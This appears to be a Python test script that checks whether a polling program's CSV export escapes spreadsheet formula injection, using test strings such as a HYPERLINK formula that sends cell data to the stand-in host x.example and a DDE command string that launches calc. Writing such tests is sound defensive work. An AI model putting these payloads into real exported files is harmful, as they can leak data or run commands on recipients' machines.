#!/usr/bin/env python3
"""POLL's CSV read back by Python's csv module: every field as it was meant."""
import csv
import io
import os
import subprocess
import sys
import tempfile

polldeck = sys.argv[1]
with tempfile.TemporaryDirectory() as folder:
    # Texts a spreadsheet would take for formulas are written with a "'" in
    # front, which Python's csv keeps as part of the field.
    cfg = ('/004/003/0012@\r\nWhich "fruit", if any?\r\nApples, red\r\n'
           'Say "pear"\r\nNone\r\n@\r\nA, B or C?\r\n=1+1\r\n@\r\n'
           '@SUM(1,2) or?\r\n=HYPERLINK("http://x.example/?"&A1,"Click")\r\n'
           "=cmd|' /C calc'!A0\r\n+1\r\n-1\r\n-\r\n@\r\n")
    with open(os.path.join(folder, "PD004.cfg"), "w", newline="") as f:
        f.write(cfg)
    with open(os.path.join(folder, "msg.txt"), "w", newline="") as f:
        f.write("... PD004:BAA\r\n... PD004:AAB\r\n... PD004:A\r\n")
    out = os.path.join(folder, "out.csv")
    subprocess.run([polldeck, "POLL", folder + "/", out, "CSV",
                    os.path.join(folder, "msg.txt")], check=True)
    with open(out, "rb") as f:
        data = f.read()
    assert b"\n" not in data.replace(b"\r\n", b""), "a line end other than CR LF"
    rows = list(csv.reader(io.StringIO(data.decode("ascii"), newline="")))
    expected = [
        ["questionnaire", "question", "question_text", "answer", "answer_text", "votes"],
        ["PD004", "1", 'Which "fruit", if any?', "0", "Apples, red", "1"],
        ["PD004", "1", 'Which "fruit", if any?', "1", 'Say "pear"', "1"],
        ["PD004", "1", 'Which "fruit", if any?', "2", "None", "0"],
        ["PD004", "2", "A, B or C?", "0", "'=1+1", "2"],
        ["PD004", "3", "'@SUM(1,2) or?", "0",
         "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1"],
        ["PD004", "3", "'@SUM(1,2) or?", "1", "'=cmd|' /C calc'!A0", "1"],
        ["PD004", "3", "'@SUM(1,2) or?", "2", "'+1", "0"],
        ["PD004", "3", "'@SUM(1,2) or?", "3", "'-1", "0"],
        ["PD004", "3", "'@SUM(1,2) or?", "4", "'-", "0"],
        ["PD004", "", "too short", "", "", "1"],
        ["PD004", "", "tampered", "", "", "0"],
    ]
    if rows != expected:
        print("got:", rows, file=sys.stderr)
        sys.exit(1)
print("CSV reads back as written")
